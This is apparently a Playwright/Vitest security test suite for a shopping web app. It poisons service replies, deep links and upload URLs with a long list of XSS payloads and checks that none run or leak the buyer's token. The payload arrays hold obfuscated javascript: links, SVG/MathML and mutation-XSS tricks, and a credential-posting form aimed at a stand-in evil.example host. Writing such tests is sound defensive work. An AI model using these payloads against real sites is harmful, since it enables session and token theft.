// Hostile service content. Every entry that shows service data or opens an
// address gets a corpus of payloads (script tags, event handlers, javascript:
// in its spellings, data:/file: addresses, SVG and MathML tricks, frames,
// objects, <base>, <meta refresh>, forms, style tricks) through the stand-in
// service's override, so the app's own code path draws it. Each case asserts:
// no script ran (the flag the payloads set, no dialog), nothing that runs or
// opens an address is left in the document, no service HTML draws outside its
// box, and the buyer's token is in no URL, no request to another host and no
// console line.
import { afterAll, describe, expect, it, type ExpectStatic } from 'vitest';
import type { Request } from 'playwright-core';
import { closeBrowser, phone, startShop, type Phone, type Shop, blockOtherHosts } from './harness';
import { ACCOUNTS, PAGE_STATES, type Account } from './page-states';
import { finishedFetches, recordFetches } from './recorders';

afterAll(() => closeBrowser());

const WAIT = { timeout: 15000 };
const START = '⟦QV⟧';
const END = '⟦QV-END⟧';
/** What every payload would run. */
const JS = 'alert(1);top.__qvPwned=1';

/** Markup and text payloads: drawn as text by text bindings, sanitised by the rich-text view. */
const HTML_PAYLOADS = [
  `<script>${JS}</script>`,
  `<script src="https://evil.example/x.js"></script>`,
  `<img src=x onerror="${JS}" data-hostile>`,
  `<img src="javascript:${JS}" onload="${JS}">`,
  `<body onload="${JS}">`,
  `<details open ontoggle="${JS}" data-hostile><summary>d</summary></details>`,
  `<video data-hostile><source onerror="${JS}"></video>`,
  `<input autofocus onfocus="${JS}">`,
  `<a href="javascript:${JS}" data-hostile>a1</a>`,
  `<a href="JaVaScRiPt:${JS}">a2</a>`,
  `<a href="&#106;&#97;vascript:${JS}">a3</a>`,
  `<a href="jav&#x09;ascript:${JS}">a4</a>`,
  `<a href="&#x20;&#x01;javascript:${JS}">a5</a>`,
  `<a href="java\nscript:${JS}">a6</a>`,
  `<a href="javascript&colon;${JS}">a7</a>`,
  `<a href="vbscript:msgbox(1)">a8</a>`,
  `<a href="data:text/html,<script>${JS}</script>">a9</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a10</a>`,
  `<a href="file:///etc/passwd">a11</a>`,
  `<a href="/#/pages/my/setPass" target="_top">a12</a>`,
  `<area href="javascript:${JS}">`,
  `<svg onload="${JS}" data-hostile><circle r="1"></circle></svg>`,
  `<svg><a xlink:href="javascript:${JS}"><text x="1" y="10">s1</text></a></svg>`,
  `<svg><a href="javascript:${JS}"><text x="1" y="10">s2</text></a></svg>`,
  `<svg><animate attributeName="href" to="javascript:${JS}"></animate><set attributeName="onload" to="${JS}"></set></svg>`,
  `<svg><script>${JS}</script></svg>`,
  `<svg><foreignObject><iframe src="javascript:${JS}"></iframe></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${JS}'/></svg>#x"></use></svg>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${JS}">m1</maction></math>`,
  `<math href="javascript:${JS}">m2</math>`,
  `<iframe srcdoc="&lt;script&gt;${JS}&lt;/script&gt;"></iframe>`,
  `<iframe src="javascript:${JS}"></iframe>`,
  `<object data="javascript:${JS}"></object>`,
  `<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>`,
  `<embed src="javascript:${JS}">`,
  `<embed src="data:image/svg+xml,<svg onload='${JS}'>">`,
  `<base href="https://evil.example/">`,
  `<base href="javascript:${JS}//">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${JS}">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<form action="javascript:${JS}"><button>f1</button></form>`,
  `<form action="https://evil.example/steal" method="post"><input name="pw" value="x"><button>f2</button></form>`,
  `<button formaction="javascript:${JS}">f3</button>`,
  `<link rel="stylesheet" href="https://evil.example/x.css">`,
  `<style>@import url(https://evil.example/x.css); body { display: none !important }</style>`,
  `<div style="@import url(https://evil.example/y.css)">st1</div>`,
  `<div style="background:url(javascript:${JS})">st2</div>`,
  `<div data-hostile="overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,.5)">st3</div>`,
  `<div data-hostile="overlay" style="position:sticky;top:0;z-index:99999;margin-top:-2000px;height:4000px;background:red">st4</div>`,
  `<div data-hostile="overlay" style="position:absolute;top:-2000px;left:-2000px;width:9000px;height:9000px;background:red">st5</div>`,
  `<div data-hostile="overlay" style="transform:translateY(-3000px) scale(40);background:red">st6</div>`,
  `<div data-hostile="overlay" style="--p:fixed;position:var(--p);inset:0;background:red">st7</div>`,
  `<template><img src=x onerror="${JS}"></template>`,
  `<marquee onstart="${JS}">mq</marquee>`,
];

/**
 * Parser tricks (mutation XSS) that leave the parser in raw text: what
 * follows them is not markup any more, so they come last, after the marker
 * that says every payload before them was drawn.
 */
const TAIL_PAYLOADS = [
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${JS}">`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${JS}&gt;">`,
  `<noscript><p title="</noscript><img src=x onerror=${JS}>"></noscript>`,
];

/** Addresses: for the web page, the update dialog, banners, in-app paths, pictures and upload replies. */
const ADDRESSES = [
  `javascript:${JS}`,
  `JaVaScRiPt:${JS}`,
  ` \tjava\nscript:${JS}`,
  `\u0001\u0010javascript:${JS}`,
  `&#106;avascript:${JS}`,
  `javascript&colon;${JS}`,
  `vbscript:msgbox(1)`,
  `data:text/html,<script>${JS}</script>`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${JS}"/>`,
  `file:///etc/passwd`,
  `//evil.example/pages/goods/info`,
  `/pages/index/webview?url=javascript:${encodeURIComponent(JS)}`,
  `pages/index/webview?url=data:text/html,<script>${encodeURIComponent(JS)}</script>`,
  `https://evil.example/?q=<script>${JS}</script>`,
];

/** All markup payloads in one text, between markers that show it was drawn to the end. */
const CORPUS = START + HTML_PAYLOADS.join('') + END + TAIL_PAYLOADS.join('');

const ADDRESS_KEY = /(^|_)(img|imgs|image|images|imgarr|cover|src|url|avatar|logo|fullurl|tcimg|path|picture|pic|href|icon|thumb)$/i;

/** Every text of a reply turned hostile: numbers (and numeric texts) stay, so the record still means something. */
function poison(v: unknown, key = '', n: { i: number; t?: number } = { i: 0 }): unknown {
  if (typeof v === 'string') {
    if (/^-?\d+(\.\d+)?$/.test(v.trim())) return v;
    if (ADDRESS_KEY.test(key)) return ADDRESSES[n.i++ % ADDRESSES.length];
    // The whole corpus in the first texts, one payload each in the rest, so a reply stays within the override's size limit.
    n.t = (n.t ?? 0) + 1;
    return n.t <= 60 ? CORPUS : HTML_PAYLOADS[n.t % HTML_PAYLOADS.length];
  }
  // Long lists (the region table, a 5,000-point track) are cut: the override's body has a size limit.
  if (Array.isArray(v)) return v.slice(0, 30).map((x) => poison(x, key, n));
  if (v && typeof v === 'object') return Object.fromEntries(Object.entries(v).map(([k, x]) => [k, poison(x, k, n)]));
  return v;
}

interface Watch {
  token: string;
  requests: Request[];
  consoleLines: string[];
  dialogs: string[];
  popups: string[];
  topUrls: string[];
}

/** Records everything the token could leak through; requests to other hosts are answered by nobody. */
async function watch(shop: Shop, p: Phone, token: string): Promise<Watch> {
  const w: Watch = { token, requests: [], consoleLines: [], dialogs: [], popups: [], topUrls: [] };
  const origin = new URL(shop.url).origin;
  await blockOtherHosts(p, origin);
  p.context.on('request', (r) => w.requests.push(r));
  p.context.on('page', (pg) => {
    if (pg !== p.page) w.popups.push(pg.url());
    pg.on('framenavigated', (f) => {
      if (pg !== p.page) w.popups.push(f.url());
    });
  });
  p.page.on('console', (m) => w.consoleLines.push(m.text()));
  p.page.on('dialog', (d) => {
    w.dialogs.push(`${d.type()}: ${d.message()}`);
    void d.dismiss().catch(() => undefined);
  });
  p.page.on('framenavigated', (f) => {
    if (f === p.page.mainFrame()) w.topUrls.push(f.url());
  });
  await recordFetches(p);
  return w;
}

const done = finishedFetches;

/** Waits for the pictures of the page to settle (their error handlers, if any, would have run) and two frames. */
async function settle(p: Phone): Promise<void> {
  await p.page.waitForFunction(() => [...document.images].every((i) => i.complete || i.loading === 'lazy'), undefined, WAIT);
  await p.page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(() => setTimeout(r, 0)))));
}

/**
 * What the document holds after hostile content was drawn: anything that
 * runs code or opens an address, service elements outside a rich-text box,
 * and points of the screen where service HTML draws outside its box.
 */
function scan(p: Phone) {
  return p.page.evaluate(() => {
    const found: string[] = [];
    const describe = (el: Element) => el.outerHTML.slice(0, 120);
    const bad = /^(javascript|vbscript|data|file):/i;
    const clean = (v: string) => v.replace(/[\u0000-\u0020]/g, '');
    const app = document.querySelector('#app') ?? document.body;
    for (const el of app.querySelectorAll('*')) {
      for (const a of el.getAttributeNames()) {
        if (a.toLowerCase().startsWith('on')) found.push('handler: ' + describe(el));
      }
      const tag = el.localName.toLowerCase();
      if (['script', 'iframe', 'object', 'embed', 'base', 'meta', 'form', 'link', 'style', 'frame', 'frameset', 'portal'].includes(tag)) {
        // The app's own web view frame is checked by the web page rows.
        if (!(tag === 'iframe' && el.classList.contains('webview'))) found.push('element: ' + describe(el));
      }
      for (const a of ['href', 'xlink:href', 'action', 'formaction', 'data', 'srcdoc']) {
        const v = el.getAttribute(a);
        if (v !== null && (a === 'srcdoc' || bad.test(clean(v)))) found.push(`${a}: ` + describe(el));
      }
      if (el.closest('.rich-text') === null && el.hasAttribute('data-hostile')) found.push('markup drawn from a text: ' + describe(el));
      if (el.closest('.rich-text') !== null && el !== el.closest('.rich-text')) {
        const pos = getComputedStyle(el).position;
        if (pos === 'fixed' || pos === 'sticky') found.push('position ' + pos + ': ' + describe(el));
      }
    }
    const frame = document.querySelector('iframe.webview');
    if (frame && !/^https?:/i.test(frame.getAttribute('src') ?? '')) found.push('web view at ' + frame.getAttribute('src'));
    // Service HTML is only ever hit inside its own box.
    for (let y = 2; y < innerHeight; y += 20) {
      for (let x = 2; x < innerWidth; x += 20) {
        const hit = document.elementFromPoint(x, y);
        const box = hit?.closest('.rich-text');
        if (!box) continue;
        const r = box.getBoundingClientRect();
        if (x < r.left || x > r.right || y < r.top || y > r.bottom) found.push(`service HTML at ${x},${y} outside its box`);
      }
    }
    const pwned = (window as unknown as { __qvPwned?: unknown }).__qvPwned === 1;
    return { pwned, found: [...new Set(found)] };
  });
}

/** The whole verdict of one case. */
async function verdict(expect: ExpectStatic, label: string, shop: Shop, p: Phone, w: Watch): Promise<void> {
  await settle(p);
  const { pwned, found } = await scan(p);
  const origin = new URL(shop.url).origin;
  const leaks: string[] = [];
  for (const r of w.requests) {
    if (r.url().includes(w.token)) leaks.push('URL ' + r.url());
    if (new URL(r.url()).origin === origin) continue;
    const headers = JSON.stringify(r.headers());
    if (headers.includes(w.token) || (r.postData() ?? '').includes(w.token)) leaks.push('request to ' + r.url());
  }
  for (const f of p.page.frames()) if (f.url().includes(w.token)) leaks.push('frame ' + f.url());
  for (const line of w.consoleLines) if (line.includes(w.token)) leaks.push('console ' + line.slice(0, 80));
  // The app's own origin, or (for the update's download address, in a window of its own) an http(s) address;
  // the browser's error page is where a blocked http(s) request ends.
  const elsewhere = [...w.topUrls.filter((u) => u !== 'about:blank' && !u.startsWith(origin + '/')), ...w.popups.filter((u) => !/^(https?:|about:blank|chrome-error:)/.test(u))];
  expect({ case: label, pwned, dialogs: w.dialogs, found, leaks, elsewhere, errors: p.errors }).toEqual({
    case: label,
    pwned: false,
    dialogs: [],
    found: [],
    leaks: [],
    elsewhere: [],
    errors: [],
  });
}

/** Service replies of the demo data, as the app asked for them, for a request the app made. */
async function realReply(shop: Shop, r: Request): Promise<unknown> {
  const u = new URL(r.url());
  const res = await shop.service.inject({
    method: r.method() as 'GET' | 'POST',
    url: u.pathname + u.search,
    headers: { 'content-type': r.headers()['content-type'] ?? 'application/x-www-form-urlencoded' },
    ...(r.method() === 'POST' ? { payload: r.postData() ?? '' } : {}),
  });
  try {
    return JSON.parse(res.body) as unknown;
  } catch {
    return null;
  }
}

const tokenOf = (account: Account) => (account ? ACCOUNTS[account].userToken : 'demo-personal');
const storeOf = (account: Account) => (account ? ACCOUNTS[account] : { has_read_privacy: true });

async function withPhone<T>(account: Account, run: (shop: Shop, p: Phone, w: Watch) => Promise<T>, device: 'android' | 'ios' = 'android'): Promise<T> {
  const shop = await startShop();
  const p = await phone(shop, { store: storeOf(account), device });
  const w = await watch(shop, p, tokenOf(account));
  try {
    return await run(shop, p, w);
  } finally {
    await p.context.close();
    await shop.close();
  }
}

const totals = { payloads: HTML_PAYLOADS.length + TAIL_PAYLOADS.length, addresses: ADDRESSES.length, cases: 0, htmlEntries: 0, addressEntries: 0 };
afterAll(() => {
  console.log(
    `hostile corpus: ${totals.payloads} markup payloads × ${totals.htmlEntries} entries + ${totals.addresses} addresses × ${totals.addressEntries} entries = ${
      totals.payloads * totals.htmlEntries + totals.addresses * totals.addressEntries
    } cases in ${totals.cases} page loads`,
  );
});

// Every page state: all the texts of every reply its first load reads become
// the corpus, and its addresses the hostile addresses.
const ROWS = PAGE_STATES.filter((r) => r.mainPath && !r.open).filter((r, i, all) => all.findIndex((o) => o.address === r.address && o.account === r.account) === i);
const NOT_POISONED = new Set(['/api/common/upload']);

describe('hostile texts and rich text on every page', () => {
  it.concurrent.for(ROWS)('$name', { timeout: 120000 }, async (row, { expect }) => {
    await withPhone(row.account, async (shop, p, w) => {
      await p.open(row.address);
      await expect.poll(() => done(p), { ...WAIT, message: row.name }).toContain(row.mainPath);
      const asked = new Map<string, Request>();
      for (const r of w.requests) {
        const u = new URL(r.url());
        if (u.pathname.startsWith('/api/') && !NOT_POISONED.has(u.pathname) && !asked.has(u.pathname)) asked.set(u.pathname, r);
      }
      let texts = false;
      for (const [path, r] of asked) {
        const reply = poison(await realReply(shop, r)) as { data?: unknown } | null;
        if (path === row.mainPath && JSON.stringify(reply?.data ?? null).includes(START)) texts = true;
        await shop.override({ path, reply });
      }
      await p.page.goto('about:blank');
      w.requests.splice(0);
      await p.open(row.address);
      await expect.poll(() => done(p), { ...WAIT, message: row.name }).toContain(row.mainPath);
      if (texts) {
        await expect.poll(() => p.top().evaluate((t, m) => !!t.textContent?.includes(m) || [...t.querySelectorAll('input, textarea')].some((i) => (i as HTMLInputElement).value.includes(m)), START), { ...WAIT, message: `${row.name}: hostile text drawn` }).toBe(true);
      }
      const rich = p.top().locator('.rich-text');
      if (await rich.count()) await expect.poll(() => rich.first().textContent(), WAIT).toContain(END);
      totals.htmlEntries += 1;
      totals.cases += 1;
      await verdict(expect, row.name, shop, p, w);
    });
  });
});

/** A one-pixel PNG, for the album. */
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64');

/** A fresh start of the app at a page address, forgetting what the last case recorded. */
async function reopen(p: Phone, w: Watch, address = ''): Promise<void> {
  await p.page.goto('about:blank');
  w.requests.splice(0);
  w.topUrls.splice(0);
  await p.open(address);
}

/** The toast or the web view that a hostile or a good address leads to. */
const toastOrFrame = (expect: ExpectStatic, p: Phone) =>
  expect.poll(() => p.page.evaluate(() => !!document.querySelector('iframe.webview') || !!document.querySelector('.van-toast')), WAIT).toBe(true);

interface AddressEntry {
  name: string;
  account: Account;
  device?: 'android' | 'ios';
  /** Feeds one hostile address through the entry and waits until the app has dealt with it. */
  feed(shop: Shop, p: Phone, w: Watch, address: string, expect: ExpectStatic): Promise<void>;
}

const banner = (type: string) => async (shop: Shop, p: Phone, w: Watch, address: string, expect: ExpectStatic) => {
  await shop.override({ path: '/api/banner/getList', reply: { code: 1, msg: '', data: [{ id: 1, img: '/files/banner/1.png', type, path: address, appid: 'gh_1' }] } });
  await reopen(p, w, 'pages/index/index');
  const slide = p.top().locator('.van-swipe-item').first();
  await slide.waitFor();
  await slide.click();
  await settle(p);
  // Only pages of the app open: the address shows one of its pages, or the web view's refusal or frame.
  expect(await p.hashPath()).toMatch(/^pages\/\w+\/\w+/);
  if (type === '3') await toastOrFrame(expect, p);
};

const upload = async (p: Phone, button: ReturnType<Phone['top']>) => {
  const chooser = p.page.waitForEvent('filechooser');
  await button.click();
  await (await chooser).setFiles({ name: 'a.png', mimeType: 'image/png', buffer: PNG });
};

const ADDRESS_ENTRIES: AddressEntry[] = [
  {
    name: "the web page's url (deep link)",
    account: 'personal',
    async feed(_shop, p, w, address, expect) {
      await reopen(p, w, 'pages/index/webview?url=' + encodeURIComponent(address));
      await toastOrFrame(expect, p);
    },
  },
  { name: 'a web page banner (type 3)', account: 'personal', feed: banner('3') },
  { name: 'an in-app banner path (type 1)', account: 'personal', feed: banner('1') },
  {
    name: "the update dialog's url",
    account: 'personal',
    async feed(shop, p, w, address, expect) {
      await shop.override({ path: '/api/index/getAppVersion', reply: { code: 1, msg: CORPUS, data: { version: 999, versionName: CORPUS, content: CORPUS, url: address, force: 0 } } });
      await reopen(p, w);
      const dialog = p.page.getByRole('dialog', { name: '发现新版本' });
      await expect.poll(() => dialog.textContent(), WAIT).toContain(START);
      await dialog.getByRole('button', { name: '立即更新' }).click();
      await settle(p);
    },
  },
  {
    name: 'the avatar upload reply',
    account: 'personal',
    device: 'ios',
    async feed(shop, p, w, address, expect) {
      await shop.override({ path: '/api/common/upload', reply: { code: 1, msg: CORPUS, data: { fullurl: address } } });
      await reopen(p, w, 'pages/my/site');
      await p.top().locator('.site__avatar').waitFor();
      await upload(p, p.top().locator('.site__avatar'));
      await expect.poll(() => done(p), WAIT).toContain('/api/user/changeAvatar');
    },
  },
  {
    name: 'the feedback upload reply',
    account: 'personal',
    async feed(shop, p, w, address, expect) {
      await shop.override({ path: '/api/common/upload', reply: { code: 1, msg: CORPUS, data: { fullurl: address } } });
      await reopen(p, w, 'pages/opinion/info?info_id=0');
      await upload(p, p.top().getByRole('button', { name: '添加图片' }));
      await expect.poll(() => p.top().locator('.tile').count(), WAIT).toBeGreaterThan(1);
    },
  },
  {
    name: 'the upload address the service names for feedback',
    account: 'personal',
    async feed(shop, p, w, address, expect) {
      await shop.override({ path: '/api/index/getDomain', reply: { code: 1, msg: '', data: { domain: address } } });
      await reopen(p, w, 'pages/opinion/info?info_id=0');
      await expect.poll(() => done(p), WAIT).toContain('/api/index/getDomain');
      await upload(p, p.top().getByRole('button', { name: '添加图片' }));
      await expect.poll(() => p.top().locator('.tile').count(), WAIT).toBeGreaterThan(1);
      await p.page.waitForLoadState('networkidle');
    },
  },
];

describe('hostile addresses', () => {
  it.concurrent.for(ADDRESS_ENTRIES)('$name', { timeout: 180000 }, async (entry, { expect }) => {
    await withPhone(
      entry.account,
      async (shop, p, w) => {
        for (const address of ADDRESSES) {
          await entry.feed(shop, p, w, address, expect);
          totals.cases += 1;
          await verdict(expect, `${entry.name} × ${JSON.stringify(address)}`, shop, p, w);
        }
        totals.addressEntries += 1;
      },
      entry.device,
    );
  });
});

/** Page addresses with the corpus in their query values (and keys), as a link from elsewhere would open them. */
const q = encodeURIComponent(CORPUS);
const DEEP_LINKS: { name: string; address: string; account: Account }[] = [
  { name: 'search words', address: `pages/goods/list?searchKey=${q}`, account: 'personal' },
  { name: 'goods id', address: `pages/goods/info?good_id=${q}&scene=${q}`, account: 'personal' },
  { name: 'category id', address: `pages/goods/list?first_id=${q}`, account: 'personal' },
  { name: 'agreement type', address: `pages/about/deal?type=${q}`, account: null },
  { name: 'article id', address: `pages/index/richText?data_id=${q}`, account: null },
  { name: 'help article id', address: `pages/help/info?info_id=${q}`, account: null },
  { name: 'order id', address: `pages/order/info?info_id=${q}`, account: 'personal' },
  { name: 'order list status', address: `pages/order/index?status=${q}`, account: 'personal' },
  { name: 'address id and mode', address: `pages/address/details?info_id=${q}&type=${q}`, account: 'personal' },
  { name: 'buy now', address: `pages/order/subOrder?buyType=1&good_id=${q}&sku_id=${q}&buyNum=${q}`, account: 'personal' },
  { name: 'after-sales ids', address: `pages/order/after?order_id=${q}&item_id=${q}&after_id=${q}`, account: 'personal' },
  { name: 'nickname', address: `pages/my/nickname?nickname=${q}`, account: 'personal' },
  { name: 'invoice title id', address: `pages/invoice/details?info_id=${q}`, account: 'personal' },
  { name: 'feedback id', address: `pages/opinion/info?info_id=${q}`, account: 'personal' },
  { name: 'web page url', address: `pages/index/webview?url=${q}`, account: 'personal' },
  { name: 'query keys', address: `pages/goods/list?${q}=1&__proto__=${q}&constructor=${q}`, account: 'personal' },
  { name: 'page path', address: `pages/goods/info/../../index/webview?url=javascript:${encodeURIComponent(JS)}`, account: 'personal' },
];

describe('deep links with hostile query values', () => {
  it.concurrent.for(DEEP_LINKS)('$name', { timeout: 60000 }, async (link, { expect }) => {
    await withPhone(link.account, async (shop, p, w) => {
      await p.open(link.address);
      await p.page.waitForLoadState('networkidle');
      totals.htmlEntries += 1;
      totals.cases += 1;
      await verdict(expect, link.name, shop, p, w);
    });
  });
});

describe('hostile messages', () => {
  it.concurrent.for([
    { name: 'a refusal of the goods detail', address: 'pages/goods/info?good_id=1', path: '/api/goods/getInfo' },
    { name: 'a refusal of a feedback entry', address: 'pages/opinion/info?info_id=2', path: '/api/opinion/getInfo' },
    { name: 'a refusal of the order detail', address: 'pages/order/info?info_id=7', path: '/api/torder/getInfo' },
  ])('$name', { timeout: 60000 }, async (row, { expect }) => {
    await withPhone('personal', async (shop, p, w) => {
      await shop.override({ path: row.path, reply: { code: 0, msg: CORPUS, data: null } });
      await p.open(row.address);
      await expect.poll(() => p.page.evaluate((m) => [...document.querySelectorAll('.van-toast')].some((t) => t.textContent?.includes(m)), START), WAIT).toBe(true);
      totals.htmlEntries += 1;
      totals.cases += 1;
      await verdict(expect, row.name, shop, p, w);
    });
  });
});
